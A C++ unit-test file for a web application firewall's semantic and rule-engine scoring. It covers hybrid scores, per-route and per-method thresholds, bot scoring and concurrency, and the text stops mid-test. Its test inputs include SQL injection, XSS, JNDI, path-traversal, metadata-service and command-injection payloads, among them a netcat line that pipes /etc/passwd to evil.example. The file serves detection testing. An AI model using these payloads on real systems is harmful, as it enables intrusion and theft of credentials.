// The semantic stage, the rule-engine stage and the decision at the end of Analyze.
#include <gtest/gtest.h>

#include <functional>
#include <thread>

#include "analyzers/sql/sql_parser_pool.h"
#include "application/analyze.h"
#include "application/clean_text_cache.h"
#include "application/fakes.h"
#include "engine/bot/bot_detect.h"
#include "engine/rules/path_exceptions.h"

namespace quarn::application {
namespace {

using testing::Get;
using testing::Harness;
using testing::Post;

// Runs ProbeSQLParser once before the first test of the program, since GoogleTest calls an
// environment's SetUp ahead of all tests rather than before each one. The tests below that expect
// SQL findings rely on this having happened.
class SemanticStageEnv : public ::testing::Environment {
 public:
  void SetUp() override { analyzers::ProbeSQLParser(); }
};
// The variable exists only so that the registration runs during static initialization, before main
// starts the tests. GoogleTest takes ownership of the environment, so nothing here may delete it.
const auto* kSemanticStageEnv = ::testing::AddGlobalTestEnvironment(new SemanticStageEnv);

// Decodes to /search?q=1' OR 1=1--. Tests choose the SQLi base score through hybridMap, so the
// same query can land at, above or below the block threshold.
const char* kSQLiQuery = "/search?q=1%27%20OR%201%3D1--";

// Checks two views of one request: the single joined text, and the separate parts with their
// sources. Both must survive empty queries, nameless parameters and broken escapes. For instance,
// "flag" without a value stays in the whole text but yields no part, while "=anon" yields a part
// whose source is plain "query".
TEST(RequestInput, WholeInputAndParts) {
  struct Case {
    const char* name;
    std::string uri, body;
    domain::HeaderMap headers;
    // The decoded URI, followed by a newline and the decoded body when there is a body. Headers
    // are not in it, as the last case shows: three headers and a cookie are sent, yet the whole
    // text is just "/".
    std::string wantWhole;
    std::vector<std::pair<std::string, std::string>> wantParts;  // value, source
  } cases[] = {
      {"query_and_body", "/a?x=1%2B1&name=bob+smith&=anon&flag", "c=%3Cb%3E", {},
       "/a?x=1+1&name=bob smith&=anon&flag\nc=<b>",
       {{"<b>", "body:c"}, {"c=<b>", "body"}, {"1+1", "query:x"}, {"bob smith", "query:name"}, {"anon", "query"}}},
      // A parameter is split where the query as sent has "&", and decoded once.
      {"encoded_amp_stays_in_value", "/a?q=a%26b%3Dc", "", {}, "/a?q=a&b=c", {{"a&b=c", "query:q"}}},
      {"no_query", "/a?", "", {}, "/a?", {}},
      {"undecodable_body_raw", "/a", "x=%zz", {}, "/a\nx=%zz", {{"%zz", "body:x"}, {"x=%zz", "body"}}},
      // One broken escape must not hide the other parameters.
      {"malformed_uri_lenient", "/s?a=1%27%20OR%201=1--&z=%zz", "", {}, "/s?a=1' OR 1=1--&z=%zz",
       {{"1' OR 1=1--", "query:a"}, {"%zz", "query:z"}}},
      // Segments that are more than plain names are values of a route; an encoded "/" stays inside.
      {"path_segments", "/products/1%20AND%201=1/reviews/plain-name.html?q=x%27", "", {}, "/products/1 AND 1=1/reviews/plain-name.html?q=x'",
       {{"1 AND 1=1", "path"}, {"x'", "query:q"}}},
      {"path_segment_with_encoded_slash", "/files/a%2F..%2Fetc", "", {}, "/files/a/../etc", {{"a/../etc", "path"}}},
      // The usual five first, as listed; then every other header; cookies one by one.
      {"headers_in_fixed_order", "/", "",
       {{"cookie", {"sid=%27x"}}, {"Referer", {"https://r.example/"}}, {"X-Forwarded-For", {"1.2.3.4"}},
        {"Accept", {"x"}}},
       "/",
       {{"https://r.example/", "header:Referer"}, {"'x", "cookie:sid"}, {"1.2.3.4", "header:X-Forwarded-For"},
        {"x", "header:Accept"}}},
  };
  for (const auto& c : cases) {
    domain::IncomingRequest r;
    r.URI = c.uri;
    r.Body = c.body;
    r.Headers = c.headers;
    EXPECT_EQ(normalizedRequestInput(r), c.wantWhole) << c.name;
    std::vector<std::pair<std::string, std::string>> got;
    for (auto& p : semanticInputParts(r)) got.emplace_back(p.Value, p.Source);
    // Compares order as well as content. Body parts come before query parts, and the Referer comes
    // before cookies and the remaining headers whatever order the map was filled in.
    EXPECT_EQ(got, c.wantParts) << c.name;
  }
}

// A rule map whose SQL family gives the semantic base score and whose 920 family gives a small
// rule-engine score.
engine::RuleMap hybridMap(int64_t sqlBase, int64_t protocolBase) {
  // Keys are rule families, the rule id divided by 1000, so a match of 920100 is scored by entry
  // 920. The second value of an entry is the family's base score.
  engine::RuleMap m;
  m[942] = {"SQLi", sqlBase, 1, 1.0};
  m[920] = {"Protocol", protocolBase, 1, 1.0};
  m[913] = {"Scanner", 60, 1, 1.0};
  return m;
}

// With an SQLi base of 150 the finding scores 150 and blocks by itself. Disabling the rule engine
// for the path must not weaken that, because the semantic decision doesn't depend on it.
TEST(SemanticStage, BlockAtThresholdEvenWithRuleEngineOff) {
  Harness h;
  engine::PathExceptionConfig pe;
  pe.Path = "/search";
  pe.DisableRuleBased = true;
  h.config.PathExceptions = {pe};
  engine::PreparePathExceptions(h.config.PathExceptions);
  h.config.RuleMap = hybridMap(150, 20);
  auto r = h.Run(Get(kSQLiQuery));
  EXPECT_EQ(r.Action, "block");
  EXPECT_EQ(r.AnalyzeMethod, "semantic");
  EXPECT_EQ(r.Score, 150);
  EXPECT_EQ(r.Categories, std::vector<std::string>{"SQLi"});
  EXPECT_EQ(r.Message, "Request blocked: potential SQL injection detected.");
  EXPECT_EQ(r.MatchSource, "query:q");
  // rfind with position 0 is a prefix test: only the analyzer name is pinned, so the rest of the
  // detail can change without breaking the test.
  EXPECT_EQ(r.MatchDetail.rfind("sql:", 0), 0u) << r.MatchDetail;
  EXPECT_EQ(r.CWE, "CWE-89");
  EXPECT_EQ(r.MITRETechniques, std::vector<std::string>{"T1190"});
  EXPECT_EQ(h.waf->calls, 0);
  ASSERT_EQ(h.siem->events.size(), 1u);
  EXPECT_EQ(h.siem->events[0].AnalyzeMethod, "semantic");
  EXPECT_EQ(h.siem->events[0].MatchSource, "query:q");
}

// Same request and path exception as above, but a base of 100 leaves the finding under the
// threshold. With no rule engine to confirm it, the path exception decides and the request is
// allowed with method "policy".
TEST(SemanticStage, BelowThresholdWithRuleEngineOff) {
  Harness h;
  engine::PathExceptionConfig pe;
  pe.Path = "/search";
  pe.DisableRuleBased = true;
  h.config.PathExceptions = {pe};
  engine::PreparePathExceptions(h.config.PathExceptions);
  h.config.RuleMap = hybridMap(100, 20);
  auto r = h.Run(Get(kSQLiQuery));
  EXPECT_EQ(r.Action, "allow");
  EXPECT_EQ(r.Message, "path exception: rule-based engine disabled for this path");
  EXPECT_EQ(r.AnalyzeMethod, "policy");
}

// A project's per-route thresholds apply by the request's path; requests without them share one
// scan configuration, and the route must still decide where they are set.
TEST(SemanticStage, RouteThresholdsFollowThePath) {
  struct Case {
    const char* name;
    bool routePolicy;
    std::string uri;
    std::string wantAction;
  };
  const std::vector<Case> cases = {
      {"no route policy", false, "/reports?q=%3Cscript%3Ealert(1)%3C/script%3E", "block"},
      {"other route", true, "/search?q=%3Cscript%3Ealert(1)%3C/script%3E", "block"},
      {"raised route", true, "/reports?q=%3Cscript%3Ealert(1)%3C/script%3E", "allow"},
      {"raised route, any case", true, "/Reports/daily?q=%3Cscript%3Ealert(1)%3C/script%3E", "allow"},
  };
  for (const auto& c : cases) {
    // A new harness for each case keeps one case's policies from reaching the next.
    Harness h;
    if (c.routePolicy) {
      engine::SemanticPoliciesConfig policies;
      engine::SemanticPolicyJSON xss;
      // Both thresholds are set far above what the script scores, so on this route an XSS finding
      // can no longer block. The key also covers paths below it and ignores case: /Reports/daily
      // is expected to follow /reports.
      xss.RouteThreshold["/reports"] = {1000, 1000};
      policies.XSS = xss;
      h.config.SemanticPolicies = policies;
    }
    auto r = h.Run(Get(c.uri));
    EXPECT_EQ(r.Action, c.wantAction) << c.name;
    // Read after Run, which computes the configuration. The flag must be set only when no route
    // policy exists; if it stayed set with one, a scan configuration shared between paths would
    // ignore the route's thresholds.
    EXPECT_EQ(h.config.semanticRouteIndependent, !c.routePolicy) << c.name;
  }
}

// A project's per-method thresholds and risks apply to requests of that method, and only to the
// analyzers it gave them; a risk of 0 is read as 1 by every analyzer, Java too.
TEST(SemanticStage, MethodThresholdsAndRisksFollowTheMethod) {
  const std::string script = "q=%3Cscript%3Ealert(1)%3C/script%3E";
  const std::string jndi = "x=%24%7Bjndi%3Aldap%3A%2F%2Fevil.example%2Fa%7D";
  struct Case {
    const char* name;
    // Fills in an otherwise empty policy set, so that each case changes one analyzer and leaves
    // the others at their defaults.
    std::function<void(engine::SemanticPoliciesConfig&)> policy;
    std::string method, query;
    std::string wantAction;
    std::string wantCategory;  // of a block
  };
  const std::vector<Case> cases = {
      {"xss raised for POST, a GET", [](auto& p) { p.XSS = engine::SemanticPolicyJSON{}; p.XSS->MethodThreshold["POST"] = {1000, 1000}; },
       "GET", script, "block", "XSS"},
      {"xss raised for POST, a POST", [](auto& p) { p.XSS = engine::SemanticPolicyJSON{}; p.XSS->MethodThreshold["POST"] = {1000, 1000}; },
       "POST", script, "allow", ""},
      {"xss POST risk far down, a POST", [](auto& p) { p.XSS = engine::SemanticPolicyJSON{}; p.XSS->MethodRisk["POST"] = 0.01; },
       "POST", script, "allow", ""},
      {"xss POST risk far down, a GET", [](auto& p) { p.XSS = engine::SemanticPolicyJSON{}; p.XSS->MethodRisk["POST"] = 0.01; },
       "GET", script, "block", "XSS"},
      {"another analyzer's method values leave xss alone",
       [](auto& p) { p.SQL = engine::SemanticPolicyJSON{}; p.SQL->MethodThreshold["POST"] = {1000, 1000}; }, "POST",
       script, "block", "XSS"},
      {"java POST risk 0 reads as 1", [](auto& p) { p.Java = engine::SemanticPolicyJSON{}; p.Java->MethodRisk["POST"] = 0; },
       "POST", jndi, "block", "Java"},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.name);
    Harness h;
    engine::SemanticPoliciesConfig policies;
    c.policy(policies);
    h.config.SemanticPolicies = policies;
    // The payload always travels in the query and the body stays empty, even for POST. Only the
    // method differs between paired cases, so a different verdict can come only from the
    // per-method values.
    auto req = Get("/form?" + c.query);
    req.Method = c.method;
    auto r = h.Run(req);
    EXPECT_EQ(r.Action, c.wantAction) << r.MatchDetail;
    if (!c.wantCategory.empty()) {
      EXPECT_EQ(r.Categories, std::vector<std::string>{c.wantCategory});
    }
    // Expected for every case, the GET ones too: a per-method value anywhere in the policies
    // already rules out the shared configuration, whether or not the current request uses that
    // method.
    EXPECT_FALSE(h.config.semanticRouteIndependent);
  }
}

// A semantic finding of 100 is too weak to block alone, and so is the matched rule's 20. Together
// they reach 150. The result mixes both origins: categories, message and rule ids come from the
// rule, while the CWE and the tail of the detail come from the SQL finding.
TEST(SemanticStage, HybridBlock) {
  Harness h;
  h.config.RuleMap = hybridMap(100, 20);
  h.waf->ids = {920100};
  auto r = h.Run(Get(kSQLiQuery));
  EXPECT_EQ(r.Action, "block");
  EXPECT_EQ(r.AnalyzeMethod, "hybrid");
  EXPECT_EQ(r.Score, 150);  // 150/3 + max(100, 20)
  EXPECT_EQ(r.RuleIDs, std::vector<int64_t>{920100});
  EXPECT_EQ(r.Categories, std::vector<std::string>{"Protocol"});
  EXPECT_EQ(r.MatchDetail.rfind("hybrid:sql:", 0), 0u) << r.MatchDetail;
  EXPECT_EQ(r.CWE, "CWE-89");
  EXPECT_EQ(r.Message, "Request blocked: Protocol.");
  ASSERT_EQ(h.siem->events.size(), 1u);
  EXPECT_EQ(h.siem->events[0].AnalyzeMethod, "hybrid");
}

// Raising family 920 to sensitivity 3 while the configuration runs at kSensitivitySafe keeps the
// rule from counting in its own right. It must still confirm the semantic finding: 150/3 + 100 =
// 150, with the suppressed rule's id and category reported.
TEST(SemanticStage, HybridFromSuppressedRulesTakesTheirCategories) {
  Harness h;
  h.config.RuleMap = hybridMap(100, 20);
  (*h.config.RuleMap)[920].Sensitivity = 3;
  h.config.Sensitivity = kSensitivitySafe;
  h.waf->ids = {920100};
  auto r = h.Run(Get(kSQLiQuery));
  EXPECT_EQ(r.AnalyzeMethod, "hybrid");
  EXPECT_EQ(r.Score, 150);
  EXPECT_EQ(r.RuleIDs, std::vector<int64_t>{920100});
  EXPECT_EQ(r.Categories, std::vector<std::string>{"Protocol"});
}

// The counterpart of HybridBlock without a matched rule. The semantic 100 gets no boost and isn't
// reported either: the score falls to 0 and no event is sent.
TEST(SemanticStage, NoMatchedRuleIsNotRaised) {
  Harness h;
  h.config.RuleMap = hybridMap(100, 20);
  auto r = h.Run(Get(kSQLiQuery));
  EXPECT_EQ(r.Action, "allow");
  EXPECT_EQ(r.Score, 0);
  EXPECT_EQ(r.Message, "Request allowed.");
  EXPECT_TRUE(h.siem->events.empty());
}

TEST(SemanticStage, CleanScanSkipsRuleEngine) {
  Harness h;
  h.config.SkipRuleEngineWhenSemanticClean = true;
  // The fake engine would report an SQL rule if asked, so the allow below can only come from
  // skipping it.
  h.waf->ids = {942100};
  auto r = h.Run(Get("/products?id=12"));
  EXPECT_EQ(r.Action, "allow");
  EXPECT_EQ(r.Message, "semantic clean: coraza skipped");
  EXPECT_EQ(r.AnalyzeMethod, "semantic");
  EXPECT_EQ(h.waf->calls, 0);
}

// A clean scan of a request that carries the marks of a family no analyzer judges still asks the
// rule engine, and only that family's rules count; a marked header value is never remembered
// as clean, so a later request carrying it is judged the same way.
TEST(SemanticStage, FamilyMarksLetTheRuleEngineJudgeTheirFamilyOnly) {
  Harness h;
  h.config.SkipRuleEngineWhenSemanticClean = true;
  h.waf->ids = {942100, 941100, 932120, 932110};  // what the engine would match
  auto marked = Get("/run?cmd=x");
  marked.Headers["X-Note"] = {"%PATH%;C:\\tools"};  // cmd.exe's syntax, but no command
  for (int round = 0; round < 2; ++round) {
    auto r = h.Run(marked);
    EXPECT_EQ(r.Action, "block") << round;
    EXPECT_EQ(r.AnalyzeMethod, "rule_based") << round;
    // Of the four matches only the two in family 932 survive, in the order the engine gave them;
    // 942100 and 941100 are dropped because the mark does not name their families.
    EXPECT_EQ(r.RuleIDs, (std::vector<int64_t>{932120, 932110})) << round;
    EXPECT_EQ(r.Categories, std::vector<std::string>{"RCE"}) << round;
  }
  EXPECT_EQ(h.waf->calls, 2);
  EXPECT_FALSE(h.config.cleanHeaderTexts->Contains("%PATH%;C:\\tools"));

  // A mark whose family's rules did not match: the engine's other matches count for nothing.
  auto ldap = Get("/people?filter=%2A%29%28uid%3D%2A%29%29%28%7C%28uid%3D%2A");
  // The filter decodes to *)(uid=*))(|(uid=*. The engine still answers with the 932, 941 and 942
  // ids set above, none of which belongs to the family this mark names.
  auto r = h.Run(ldap);
  EXPECT_EQ(r.Action, "allow");
  EXPECT_TRUE(r.RuleIDs.empty());
  // The count goes from 2 to 3, so the engine really was consulted and its matches were discarded,
  // as opposed to the engine being skipped.
  EXPECT_EQ(h.waf->calls, 3);

  // Without a mark the engine is skipped as before.
  r = h.Run(Get("/products?id=12&sort=price"));
  EXPECT_EQ(r.Message, "semantic clean: coraza skipped");
  EXPECT_EQ(h.waf->calls, 3);
}

// The family analyzer's findings take their family's base score: at or above the threshold they
// block without the rule engine, reported with their reason code; below it, only a matched rule
// of the marked families lifts them to a block.
TEST(SemanticStage, FamilyFindingsScoreAsTheirFamily) {
  Harness h;
  h.config.SkipRuleEngineWhenSemanticClean = true;
  auto shell = Get("/run?cmd=x");
  shell.Headers["X-Note"] = {"; Set-ExecutionPolicy Unrestricted"};
  auto r = h.Run(shell);
  EXPECT_EQ(r.Action, "block");
  EXPECT_EQ(r.AnalyzeMethod, "semantic");
  // The score is the RCE family's base in the harness's default rule map, high enough to block
  // with no engine call.
  EXPECT_EQ(r.Score, 200);
  EXPECT_EQ(r.Categories, std::vector<std::string>{"RCE"});
  EXPECT_EQ(r.MatchDetail, "cmd:powershell");
  EXPECT_EQ(r.MatchSource, "header:X-Note");
  EXPECT_EQ(r.CWE, "CWE-78");
  EXPECT_EQ(h.waf->calls, 0);

  // Gives the LDAP finding a base score of 100, which stays below the threshold, so the outcome
  // depends on the rule engine. The change takes effect because Run computes the configuration
  // anew.
  h.config.RuleMap->emplace(921, engine::RuleMeta{"ProtocolAttack", 100, 1, 0.75});
  auto ldap = Get("/people?filter=%2A%29%28uid%3D%2A%29%29%28%7C%28uid%3D%2A");
  h.waf->ids = {942100, 941100};  // rules of families the marks do not name
  r = h.Run(ldap);
  EXPECT_EQ(r.Action, "allow");
  EXPECT_TRUE(r.RuleIDs.empty());
  EXPECT_EQ(h.waf->calls, 1);
  h.waf->ids = {942100, 921200};
  r = h.Run(ldap);
  EXPECT_EQ(r.Action, "block");
  EXPECT_EQ(r.AnalyzeMethod, "hybrid");
  // The same sum as in HybridBlock: 150/3 + 100 = 150. Only 921200 supports it; 942100 belongs to
  // another family and is missing from the rule ids below.
  EXPECT_EQ(r.Score, 150);
  EXPECT_EQ(r.RuleIDs, std::vector<int64_t>{921200});
  EXPECT_EQ(r.MatchDetail, "hybrid:ldap:filter");
  EXPECT_EQ(r.CWE, "CWE-90");

  // A mail handed to an API as it is: the line between the URI and the body is not a line break
  // in a value followed by a mail header.
  r = h.Run(Post("/api/inbound", "From: alice@example.com\nTo: bob@example.org\n\nHello", "text/plain"));
  EXPECT_EQ(r.Action, "allow");
  EXPECT_EQ(r.Message, "semantic clean: coraza skipped");
  // Still the two calls made by the LDAP requests: the mail carried no mark and so never reached
  // the engine.
  EXPECT_EQ(h.waf->calls, 2);
}

// A header value with a finding below the block threshold is never remembered as clean, even
// where the rule engine always runs and marks are not read: the next request is judged the same.
TEST(SemanticStage, FamilyFindingInAHeaderIsNotRememberedClean) {
  Harness h;
  h.config.SkipRuleEngineWhenSemanticClean = false;
  auto scan = Get("/");
  scan.UserAgent = "sqlmap/1.7.2#stable (https://sqlmap.org)";
  // The user agent is held both in its own field and in the header map. The clean-text memory is
  // about header values, so the map needs it too.
  scan.Headers["User-Agent"] = {scan.UserAgent};
  scan.Headers["X-Note"] = {"a note for the support team"};
  for (int round = 0; round < 2; ++round) {
    auto r = h.Run(scan);
    EXPECT_EQ(r.Action, "allow") << round;  // Scanner scores 70 here, under the threshold
  }
  EXPECT_FALSE(h.config.cleanHeaderTexts->Contains(scan.UserAgent));
  // The control for the line above: the ordinary header of the same request is remembered, which
  // shows that the memory was in use and the scanner's value was left out on purpose.
  EXPECT_TRUE(h.config.cleanHeaderTexts->Contains("a note for the support team"));
}

// A failing rule engine must not stop traffic: the request is allowed with score 0, the error text
// goes into the message and no event is sent. The error counter is then the lasting trace of the
// failure.
TEST(SemanticStage, RuleEngineErrorLetsThroughAndIsCounted) {
  Harness h;
  h.waf->error = "engine exploded";
  // The counter is shared by the whole process and other tests may have raised it, so only the
  // difference is checked.
  uint64_t before = RuleEngineErrorCount();
  auto r = h.Run(Get("/products?id=12"));
  EXPECT_EQ(r.Action, "allow");
  EXPECT_EQ(r.Message, "waf error: engine exploded");
  EXPECT_EQ(r.AnalyzeMethod, "rule_based");
  EXPECT_EQ(r.Score, 0);
  EXPECT_EQ(RuleEngineErrorCount(), before + 1);
  EXPECT_TRUE(h.siem->events.empty());
}

// A single rule worth 20 is too little to block but still more than nothing, so the request passes
// with action "log" and one event.
TEST(SemanticStage, OneCountedRuleLogs) {
  Harness h;
  h.config.RuleMap = hybridMap(180, 20);
  h.waf->ids = {920100};
  auto r = h.Run(Get("/products?id=12"));
  EXPECT_EQ(r.Action, "log");
  EXPECT_EQ(r.Score, 20);
  EXPECT_EQ(r.Message, "Request allowed; logged for review.");
  EXPECT_EQ(r.AnalyzeMethod, "rule_based");
  // No analyzer found anything here, yet the result still names a source: the query's parameter.
  EXPECT_EQ(r.MatchSource, "query:id");
  ASSERT_EQ(h.siem->events.size(), 1u);
  EXPECT_EQ(h.siem->events[0].MatchDetail, "Protocol");
}

// A base score of 0 turns a family's blocking off without hiding its findings. The match scores 0
// but is still logged and sent as an event with its category and CWE.
TEST(SemanticStage, CategoryDisabledLog) {
  Harness h;
  h.config.RuleMap = hybridMap(0, 20);  // SQL family present with base score 0
  h.config.EnableXSSSemantic = false;   // only the SQL adapter runs
  auto r = h.Run(Get(kSQLiQuery));
  EXPECT_EQ(r.Action, "log");
  EXPECT_EQ(r.Score, 0);
  EXPECT_EQ(r.Message, "Request allowed; logged (category disabled).");
  EXPECT_EQ(r.AnalyzeMethod, "semantic");
  EXPECT_EQ(r.Categories, std::vector<std::string>{"SQLi"});
  EXPECT_EQ(r.CWE, "CWE-89");
  ASSERT_EQ(h.siem->events.size(), 1u);
}

// Sets up bot protection that matches curl by user agent and is worth 100 points.
// PrepareBotProtection must run after the blocklist is filled and before the struct is copied into
// the configuration, so that the copy is the prepared one.
void botScoreMode(Harness& h, std::string mode) {
  engine::BotProtectionConfig b;
  b.Enabled = true;
  b.Mode = std::move(mode);
  b.BaseScore = 100;
  b.UABlocklist = {"curl/"};
  engine::PrepareBotProtection(&b);
  h.config.BotProtection = b;
}

domain::IncomingRequest curlGet() {
  auto r = Get("/products?id=12");
  r.UserAgent = "curl/8.5.0";
  r.Headers["User-Agent"] = {r.UserAgent};
  return r;
}

// Neither signal blocks alone: the scanner rule gives 60 and the bot match 100. Added up they give
// 160, and the result is attributed to "bot", with the rule's category listed first.
TEST(SemanticStage, BotScoreAddsToRules) {
  Harness h;
  h.config.RuleMap = hybridMap(180, 20);
  botScoreMode(h, "score");
  h.waf->ids = {913100};  // 60
  auto r = h.Run(curlGet());
  EXPECT_EQ(r.Action, "block");
  EXPECT_EQ(r.Score, 160);
  EXPECT_EQ(r.AnalyzeMethod, "bot");
  EXPECT_EQ(r.Categories, (std::vector<std::string>{"Scanner", "Bot"}));
  EXPECT_EQ(r.MatchDetail.rfind("bot:", 0), 0u);
  // "bot:" is four characters long, so this requires some reason after the prefix.
  EXPECT_GT(r.MatchDetail.size(), 4u);
}

// In "log" mode the same match adds nothing to the decision. It only leaves its category and
// detail on an allowed result, and no event is sent.
TEST(SemanticStage, BotLogModeAllowsWithCategory) {
  Harness h;
  botScoreMode(h, "log");
  auto r = h.Run(curlGet());
  EXPECT_EQ(r.Action, "allow");
  EXPECT_EQ(r.Categories, std::vector<std::string>{"Bot"});
  EXPECT_EQ(r.MatchDetail.rfind("bot:", 0), 0u);
  EXPECT_TRUE(h.siem->events.empty());
}

TEST(SemanticStage, TemporaryBlockMessages) {
  engine::BlockPolicyConfig bp;
  bp.Enabled = true;
  // One block is enough, so the very first blocked request of each harness also starts the
  // temporary block.
  bp.BlockAfterNBlocks = 1;
  bp.BlockDurationSec = 60;
  bp.ApplyDefaults();

  // Each half has its own harness, so the temporary block started by the first cannot answer the
  // second's request. The two paths use different message texts, and both are pinned.
  Harness rules;
  rules.config.BlockPolicy = bp;
  // A base of 200 lets the single 920 rule block by itself on a request with no semantic finding.
  rules.config.RuleMap = hybridMap(180, 200);
  rules.waf->ids = {920100};
  auto r = rules.Run(Get("/products?id=12"));
  EXPECT_EQ(r.AnalyzeMethod, "rule_based");
  EXPECT_EQ(r.Message, "blocked; temporary block applied (exceeded threshold)");
  EXPECT_FALSE(IsZero(r.BlockUntil));

  Harness sem;
  sem.config.BlockPolicy = bp;
  sem.config.RuleMap = hybridMap(180, 20);
  auto s = sem.Run(Get(kSQLiQuery));
  EXPECT_EQ(s.AnalyzeMethod, "semantic");
  EXPECT_EQ(s.Message, "Request blocked; temporary block applied (exceeded threshold).");
  EXPECT_FALSE(IsZero(s.BlockUntil));
}

// The SQL text is found twice with the same score of 180, once in the whole input and once in the
// part "body:text". A part must score strictly higher to replace the source, so the tie leaves
// "path" in place.
TEST(SemanticStage, EqualScoresKeepWholeInputSource) {
  Harness h;
  h.config.RuleMap = hybridMap(180, 20);
  auto r = h.Run(Post("/comment", "text=1' OR 1=1--", "application/x-www-form-urlencoded"));
  EXPECT_EQ(r.AnalyzeMethod, "semantic");
  EXPECT_EQ(r.MatchSource, "path");
}

TEST(SemanticStage, SourceFromStrongerPart) {
  Harness h;
  h.config.RuleMap = hybridMap(100, 20);
  (*h.config.RuleMap)[941] = {"XSS", 150, 1, 1.0};
  // The whole input finds the SQL text first; the header part scores higher.
  auto req = Get(kSQLiQuery);
  // Scores 150 as XSS against 100 for the SQL text, so category and source must both move to the
  // header. Headers are not part of the whole input, so only the part scan can find it.
  req.Headers["Referer"] = {"https://x.example/?a=<script>alert(document.cookie)</script>"};
  auto r = h.Run(req);
  EXPECT_EQ(r.AnalyzeMethod, "semantic");
  EXPECT_EQ(r.Categories, std::vector<std::string>{"XSS"});
  EXPECT_EQ(r.MatchSource, "header:Referer");
}

TEST(SemanticStage, RuleOverrideThresholdsAndCategories) {
  Harness h;
  h.config.RuleMap = hybridMap(180, 20);
  engine::PathExceptionConfig pe;
  pe.Path = "/api";
  engine::PathRuleOverride ro;
  // Both halves of the override are needed to block: under /api the Protocol rule is worth 40
  // instead of 20, and 40 passes the lowered threshold of 30.
  ro.BlockThreshold = 30;
  ro.Categories["Protocol"] = {40, 1, 1.0};
  pe.RuleOverride = ro;
  h.config.PathExceptions = {pe};
  engine::PreparePathExceptions(h.config.PathExceptions);
  h.waf->ids = {920100};
  auto r = h.Run(Get("/api/items"));
  EXPECT_EQ(r.Action, "block");
  EXPECT_EQ(r.Score, 40);
  // The same rule match outside /api keeps its score of 20 and the normal threshold, so it is only
  // logged.
  EXPECT_EQ(h.Run(Get("/other")).Action, "log");
}

TEST(SemanticStage, PathSemanticOverrideReplacesPolicy) {
  Harness h;
  h.config.RuleMap = hybridMap(180, 20);
  (*h.config.RuleMap)[930] = {"LFI", 180, 1, 1.0};
  engine::PathExceptionConfig pe;
  pe.Path = "/search";
  engine::PathSemanticOverride so;
  engine::SemanticPolicyJSON lax;
  // Thresholds of 1000 put the LFI score of 180 out of reach, but only for paths under /search.
  lax.BlockThreshold = 1000;
  lax.SoftThreshold = 1000;
  so.LFI = lax;
  pe.SemanticOverride = so;
  h.config.PathExceptions = {pe};
  engine::PreparePathExceptions(h.config.PathExceptions);
  auto search = h.Run(Get("/search?file=..%2F..%2F..%2F..%2Fetc%2Fpasswd"));
  auto other = h.Run(Get("/other?file=..%2F..%2F..%2F..%2Fetc%2Fpasswd"));
  // Checks only that LFI isn't the verdict, not that the request is allowed, since another
  // analyzer may still object to the same text.
  EXPECT_NE(search.Categories, std::vector<std::string>{"LFI"}) << search.MatchDetail;
  EXPECT_EQ(other.Categories, std::vector<std::string>{"LFI"}) << other.MatchDetail;
}

// The invalid escape %zz in the second parameter must not make decoding give up on the query, or
// the SQL text in the first would stay encoded and go unnoticed.
TEST(SemanticStage, MalformedEscapeDoesNotHideParameters) {
  Harness h;
  h.config.RuleMap = hybridMap(180, 20);
  auto r = h.Run(Get("/search?q=1%27%20OR%201%3D1--&z=%zz"));
  EXPECT_EQ(r.Action, "block");
  EXPECT_EQ(r.AnalyzeMethod, "semantic");
}

// Puts payloads for several analyzers into the query, JSON body, Referer and cookie, so many
// findings compete for the verdict. Whichever pool task finishes first must not change the winner.
TEST(SemanticStage, VerdictIsDeterministic) {
  Harness h;
  h.config.RuleMap = testing::DefaultLikeRuleMap();
  h.waf->ids = {920100};
  auto req = Post("/api/v1/items?name=" + std::string(40, 'a') + "&q=%3Cimg%20src%3Dx%20onerror%3Dalert(1)%3E",
                  R"({"cmd":"; cat /etc/passwd | nc evil.example 4444","path":"../../../../etc/shadow",)"
                  R"("sql":"1' UNION SELECT password FROM users--","tpl":"${jndi:ldap://evil.example/x}"})",
                  "application/json");
  req.Headers["Referer"] = {"http://169.254.169.254/latest/meta-data/iam"};
  // Long enough that the parts and the analyzers run on the pool.
  req.Headers["Origin"] = {"https://" + std::string(1200, 'o') + ".example"};
  req.Headers["Cookie"] = {"session=__import__('os').system('id')"};
  // Analyze is called directly on one prepared configuration, because Run would compute a new one
  // each time. State kept in the configuration therefore carries over between the repetitions, as
  // it would between requests.
  PrecomputeSemanticConfig(h.config);
  auto first = Analyze({}, req, h.config);
  for (int i = 0; i < 100; ++i) {
    auto r = Analyze({}, req, h.config);
    ASSERT_EQ(r.Action, first.Action) << i;
    ASSERT_EQ(r.Score, first.Score) << i;
    ASSERT_EQ(r.MatchDetail, first.MatchDetail) << i;
    ASSERT_EQ(r.MatchSource, first.MatchSource) << i;
  }
  // Makes sure the repetitions agreed on a real verdict and not merely on finding nothing.
  EXPECT_EQ(first.Action, "block");
}

}  // namespace
}  // namespace quarn::application

namespace quarn::application {
namespace {

TEST(SemanticStageConcurrency, ManyRequestsShareOneConfiguration) {
  Harness h;
  h.waf->ids = {920100};
  engine::BlockPolicyConfig bp;
  bp.Enabled = true;
  // Far above the number of requests sent here. A temporary block would otherwise start partway
  // through and make later results differ from the expected ones.
  bp.BlockAfterNBlocks = 1000000;
  bp.ApplyDefaults();
  h.config.BlockPolicy = bp;
  // Has to finish before the threads start, since they all read this one configuration without a
  // lock of their own.
  PrecomputeSemanticConfig(h.config);
  const std::vector<domain::IncomingRequest> requests = {
      Get("/products?id=12"),
      Get(kSQLiQuery),
      Post("/comments", "body=" + std::string(1500, 'x') + "%3Cscript%3Ealert(1)%3C%2Fscript%3E",
           "application/x-www-form-urlencoded"),
      Post("/api", R"({"path":"../../../../etc/passwd","note":")" + std::string(1200, 'n') + "\"}",
           "application/json"),
  };
  std::vector<domain::AnalysisResult> expected;
  // The expected results are taken one at a time on the main thread, so any later difference comes
  // from running concurrently.
  for (const auto& r : requests) expected.push_back(Analyze({}, r, h.config));
  std::atomic<int> mismatches{0};
  std::vector<std::thread> threads;
  for (int t = 0; t < 8; ++t) {
    // t is captured by value because the loop goes on changing it while the thread runs. The rest
    // is captured by reference and stays alive until the threads are joined.
    threads.emplace_back([&, t] {
      for (int i = 0; i < 20; ++i) {
        // Threads start at different requests: thread 0 begins with request 0 and thread 5 with 5
        // % 4 = 1. Different kinds of request thus overlap, and each thread sends each of the four
        // 5 times in its 20 rounds.
        size_t k = static_cast<size_t>(t + i) % requests.size();
        auto r = Analyze({}, requests[k], h.config);
        if (r.Action != expected[k].Action || r.MatchDetail != expected[k].MatchDetail ||
            r.MatchSource != expected[k].MatchSource) {
          ++mismatches;
        }
      }
